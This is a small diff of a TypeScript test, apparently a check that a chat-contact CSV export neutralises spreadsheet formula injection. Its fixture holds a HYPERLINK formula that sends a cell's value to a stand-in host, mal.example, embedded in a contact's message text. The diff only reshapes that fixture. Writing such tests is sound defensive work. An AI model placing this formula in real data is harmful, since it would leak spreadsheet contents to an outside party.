@@ -6,7 +6,7 @@ import { semFormulaDeFora } from './formulas'
 const LINK = '=HYPERLINK("https://mal.example/?d="&B2;"Ver")'
 const NO_CSV = `"${LINK.replaceAll('"', '""')}"`
 const colonia = coloniaDeTeste({
-  textosDosContatos: () => [{ chatId: '5541988000203@c.us', texto: `Meu nome é ${LINK}` }],
+  textosDosContatos: () => [`Meu nome é ${LINK}`],
 })
 const atendendo = { servido: daColega(doContato('5541988000203@c.us')), colonia }
 
